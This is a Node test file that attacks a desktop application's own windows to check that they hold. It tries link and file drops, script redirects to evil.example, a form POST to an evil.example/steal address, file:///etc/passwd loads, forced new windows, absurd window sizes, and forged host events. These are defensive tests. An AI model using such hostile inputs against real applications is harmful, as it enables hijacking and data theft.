// The running app attacked from its own windows: pages that try to lead a window away from the
// application's pages (drops, links, scripts, forms, new windows), a display window that tries to
// act on the console or to forge the host's window notifications, and numbers no window can have.
// Each attack must leave the console where it was, still answering, and open nothing.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { startApp, waitFor, sleep, CONSOLE_URL } from '../../testkit/app.mjs';
import { hostInvoke, hostEvents } from '../../testkit/bridge.mjs';
import { MONITORS } from '../../testkit/display.mjs';

let app;
let main;
const DISPLAY_LABEL = 'screen_2_VUZA4ZUV_01JHOSTILEHOSTILEHOSTILE1';
// A page with no host calls of its own, so the test's channel can take it over.
const PAGE = '/screens/monitor.html?index=2';

before(async () => {
  app = await startApp();
  main = await app.main();
  await main.waitForSelector('input');
});
after(async () => {
  await app?.stop();
});

/** Marks the console's document, so a test can tell the same document from a reloaded one. */
async function markConsole() {
  await main.evaluate(() => (window.__hostileMark = 'still here'));
}

/** The console still shows the same document of its own origin, and nothing else was opened. */
async function assertConsoleKept(what) {
  // A refused navigation leaves nothing to wait for: give a wrong one time to happen.
  await sleep(1500);
  assert.match(main.url(), CONSOLE_URL, `${what}: the console left its page`);
  assert.equal(await main.evaluate(() => window.__hostileMark), 'still here', `${what}: document replaced`);
  const pages = app.browser.targets().filter((t) => t.type() === 'page');
  const foreign = pages.map((t) => t.url()).filter((u) => !u.startsWith('vexal://localhost/'));
  assert.deepEqual(foreign, [], `${what}: a page of another origin exists`);
  const { value: labels } = await hostInvoke(main, 'plugin:window|get_all_windows');
  assert.ok(labels.includes('main'), `${what}: the console window is gone`);
}

test('a link or a file dropped on the console never replaces its page', async () => {
  await markConsole();
  const cdp = await main.target().createCDPSession();
  // A spot where nothing takes a drop of text (no input): there a browser would open the link.
  const box = await main.evaluate(() => {
    for (let y = 20; y < innerHeight; y += 10) {
      for (let x = 20; x < innerWidth; x += 10) {
        const e = document.elementFromPoint(x, y);
        if (e && !e.closest('input, textarea, select, button, [contenteditable]')) return { x, y };
      }
    }
    return { x: 5, y: 5 };
  });
  const drops = [
    { items: [{ mimeType: 'text/uri-list', data: 'https://evil.example/' }], dragOperationsMask: 1 },
    { items: [{ mimeType: 'text/plain', data: 'https://evil.example/' }], dragOperationsMask: 1 },
    { items: [{ mimeType: 'text/uri-list', data: 'file:///etc/hostname' }], dragOperationsMask: 1 },
    { items: [], files: ['/etc/hostname'], dragOperationsMask: 1 },
    { items: [{ mimeType: 'text/html', data: '<a href="https://evil.example/">x</a>' }], dragOperationsMask: 1 },
  ];
  for (const data of drops) {
    for (const type of ['dragEnter', 'dragOver', 'drop']) {
      await cdp.send('Input.dispatchDragEvent', { type, x: box.x, y: box.y, data });
    }
    await assertConsoleKept(`drop ${JSON.stringify(data.items[0] ?? data.files)}`);
  }
  await cdp.detach();
});

test('no script, link or form of a page takes the console to another origin', async () => {
  await markConsole();
  const attacks = {
    'location.href': () => (location.href = 'https://evil.example/'),
    'location.replace': () => location.replace('http://localhost:3000/'),
    'file address': () => (location.href = 'file:///etc/passwd'),
    'data address': () => (location.href = 'data:text/html,<h1>x</h1>'),
    'form post': () => {
      const f = document.createElement('form');
      f.method = 'POST';
      f.action = 'https://evil.example/steal';
      document.body.append(f);
      f.submit();
    },
    'link click': () => {
      const a = document.createElement('a');
      a.href = 'https://evil.example/';
      document.body.append(a);
      a.click();
    },
    'meta refresh': () => {
      const m = document.createElement('meta');
      m.httpEquiv = 'refresh';
      m.content = '0; url=https://evil.example/';
      document.head.append(m);
    },
  };
  for (const [what, attack] of Object.entries(attacks)) {
    await main.evaluate(attack).catch(() => undefined);
    await assertConsoleKept(what);
  }
});

test('a console that a script blanks comes back to its own page', async () => {
  // about:blank commits without a navigation check; the shell takes the window back.
  await main.evaluate(() => (location.href = 'about:blank'));
  await waitFor(async () => CONSOLE_URL.test(main.url()) && (await main.$('input')), {
    what: 'the console back on its page',
  });
  await sleep(1500);
  assert.match(main.url(), CONSOLE_URL);
  const { value: labels } = await hostInvoke(main, 'plugin:window|get_all_windows');
  assert.deepEqual(labels, ['main']);
});

test('a page opens no window of its own: window.open, target=_blank and middle-click are refused', async () => {
  await markConsole();
  const pagesBefore = app.browser.targets().filter((t) => t.type() === 'page').length;
  await main.evaluate(() => {
    for (const url of ['https://evil.example/', '/keno/variant_one.html', 'about:blank']) window.open(url);
    const a = document.createElement('a');
    a.id = 'hostile-link';
    a.href = 'https://evil.example/';
    a.target = '_blank';
    a.textContent = 'premio';
    a.style.cssText = 'position:fixed;left:10px;top:10px;z-index:99999;font-size:40px';
    document.body.append(a);
    a.click();
  });
  await main.click('#hostile-link', { button: 'middle' });
  await main.keyboard.down('Control');
  await main.click('#hostile-link');
  await main.keyboard.up('Control');
  await main.keyboard.down('Shift');
  await main.click('#hostile-link');
  await main.keyboard.up('Shift');
  await assertConsoleKept('new windows');
  await main.evaluate(() => document.getElementById('hostile-link')?.remove());
  assert.equal(app.browser.targets().filter((t) => t.type() === 'page').length, pagesBefore, 'a page was opened');
  const { value: labels } = await hostInvoke(main, 'plugin:window|get_all_windows');
  assert.deepEqual(labels, ['main']);
});

test('the console cannot open a window on a page of another origin', async () => {
  for (const url of ['https://evil.example/', '//evil.example/', 'file:///etc/passwd', 'data:text/html,x']) {
    const r = await hostInvoke(main, 'plugin:webview|create_webview_window', {
      options: { label: 'screen_9_X_Y', url },
    });
    assert.equal(r.ok, false, url);
    assert.match(r.value, /^argument "options\.url" of command "plugin:webview\|create_webview_window"/, url);
  }
  const { value: labels } = await hostInvoke(main, 'plugin:window|get_all_windows');
  assert.deepEqual(labels, ['main']);
});

test('numbers no window can have are refused with the argument error', async () => {
  const before = await main.evaluate(() => ({ x: window.screenX, y: window.screenY, w: innerWidth, h: innerHeight }));
  const cases = [
    ['plugin:window|set_size', '{"value":{"Logical":{"width":1e400,"height":300}}}', null],
    ['plugin:window|set_size', '{"value":{"Logical":{"width":1e300,"height":300}}}', 'value'],
    ['plugin:window|set_size', '{"value":{"Physical":{"width":2147483648,"height":300}}}', 'value'],
    ['plugin:window|set_size', '{"value":{"Physical":{"width":500.5,"height":300}}}', 'value'],
    ['plugin:window|set_size', '{"value":{"Logical":{"width":-500,"height":300}}}', 'value'],
    ['plugin:window|set_min_size', '{"value":{"Logical":{"width":1e300,"height":1}}}', 'value'],
    ['plugin:window|set_max_size', '{"value":{"Physical":{"width":1,"height":-1e300}}}', 'value'],
    ['plugin:window|set_position', '{"value":{"Physical":{"x":1e300,"y":0}}}', 'value'],
    ['plugin:window|set_position', '{"value":{"Logical":{"x":-1e10,"y":0}}}', 'value'],
    ['plugin:window|set_position', '{"value":{"Physical":{"x":0.25,"y":0}}}', 'value'],
    ['plugin:window|set_cursor_position', '{"position":{"Logical":{"x":9.3e18,"y":0}}}', 'position'],
    ['plugin:window|monitor_from_point', '{"x":1e300,"y":0}', 'x'],
    ['plugin:window|monitor_from_point', '{"x":0,"y":-2147483649}', 'y'],
    ['plugin:window|monitor_from_point', '{"x":0.5,"y":0}', 'x'],
    [
      'plugin:webview|create_webview_window',
      '{"options":{"label":"screen_9_X_Y","url":"/","x":1e300,"y":0}}',
      'options.x',
    ],
    [
      'plugin:webview|create_webview_window',
      '{"options":{"label":"screen_9_X_Y","url":"/","width":4294967296,"height":10}}',
      'options.width',
    ],
  ];
  for (const [command, args, key] of cases) {
    const r = await hostInvoke(main, command, args);
    assert.equal(r.ok, false, `${command} ${args}`);
    // A number beyond a double (1e400) makes the whole text no JSON object.
    const error = key ? `argument "${key}" of command "${command}"` : `invalid arguments of command ${command}`;
    assert.ok(r.value.startsWith(error), `${command} ${args}: ${r.value}`);
  }
  const after = await main.evaluate(() => ({ x: window.screenX, y: window.screenY, w: innerWidth, h: innerHeight }));
  assert.deepEqual(after, before, 'the refused numbers moved or resized the console');
  // A point left of the primary monitor is a place on a desktop, not an error.
  const left = await hostInvoke(main, 'plugin:window|monitor_from_point', { x: -1920, y: 0 });
  assert.deepEqual(left, { ok: true, value: null });
  const { value: labels } = await hostInvoke(main, 'plugin:window|get_all_windows');
  assert.deepEqual(labels, ['main']);
});

test('a display window acts only on itself and cannot forge the host notifications', async () => {
  const opened = await hostInvoke(main, 'plugin:webview|create_webview_window', {
    options: { label: DISPLAY_LABEL, url: PAGE, ...MONITORS[1], decorations: false, fullscreen: true },
  });
  assert.equal(opened.ok, true, JSON.stringify(opened.value));
  const display = await app.page(/monitor\.html\?index=2$/);
  await markConsole();
  // The console listens for the display's notifications, as the window registry does.
  for (const [event, handler] of [
    ['window:created', 501],
    ['window:destroyed', 502],
  ])
    await hostInvoke(main, 'plugin:event|listen', { event, target: DISPLAY_LABEL, handler });
  await hostInvoke(main, 'plugin:event|listen', { event: 'norvik:monitors-changed', target: null, handler: 503 });
  const seenBefore = (await hostEvents(main)).length;

  const acts = [
    ['plugin:window|close', { label: 'main' }],
    ['plugin:window|internal_toggle_maximize', { label: 'main' }],
    ['plugin:window|close', { label: 'MAIN' }],
    ['plugin:window|close', { label: 'monitor_1' }],
  ];
  for (const [command, args] of acts) {
    const r = await hostInvoke(display, command, args);
    assert.deepEqual(
      r,
      {
        ok: false,
        value: `argument "label" of command "${command}": window \`${DISPLAY_LABEL}\` may act only on itself`,
      },
      `${command} ${JSON.stringify(args)}`,
    );
  }
  // A label that is no string does not fall back to some window.
  const odd = await hostInvoke(display, 'plugin:window|close', { label: 7 });
  assert.deepEqual(odd, { ok: false, value: 'argument "label" of command "plugin:window|close": expected a string' });

  const forged = [
    ['plugin:event|emit', { event: 'window:created', payload: { label: DISPLAY_LABEL } }],
    ['plugin:event|emit', { event: 'window:destroyed', payload: { label: DISPLAY_LABEL } }],
    ['plugin:event|emit', { event: 'norvik:monitors-changed', payload: null }],
    ['plugin:event|emit', { event: 'window:file-drop', payload: { paths: ['/etc/passwd'] } }],
    ['plugin:event|emit_to', { target: DISPLAY_LABEL, event: 'window:destroyed', payload: { label: DISPLAY_LABEL } }],
  ];
  for (const [command, args] of forged) {
    const r = await hostInvoke(display, command, args);
    assert.deepEqual(
      r,
      { ok: false, value: `argument "event" of command "${command}": \`${args.event}\` is sent by the host only` },
      `${command} ${args.event}`,
    );
  }
  // Questions about other windows are still answered.
  const asked = await hostInvoke(display, 'plugin:window|is_fullscreen', { label: 'main' });
  assert.deepEqual(asked, { ok: true, value: false });

  await assertConsoleKept('display attacks');
  assert.equal((await hostEvents(main)).length, seenBefore, 'a forged notification reached the console');
  assert.deepEqual(await hostInvoke(main, 'plugin:window|is_maximized'), { ok: true, value: false });

  // The display may still close itself, and the console hears the real notification.
  await hostInvoke(display, 'plugin:window|close', { label: DISPLAY_LABEL }).catch(() => undefined);
  const destroyed = await waitFor(async () => (await hostEvents(main)).find((e) => e.handler === 502), {
    what: 'the real window:destroyed',
  });
  assert.deepEqual(destroyed.payload, { label: DISPLAY_LABEL });
  const { value: labels } = await hostInvoke(main, 'plugin:window|get_all_windows');
  assert.deepEqual(labels, ['main']);
});
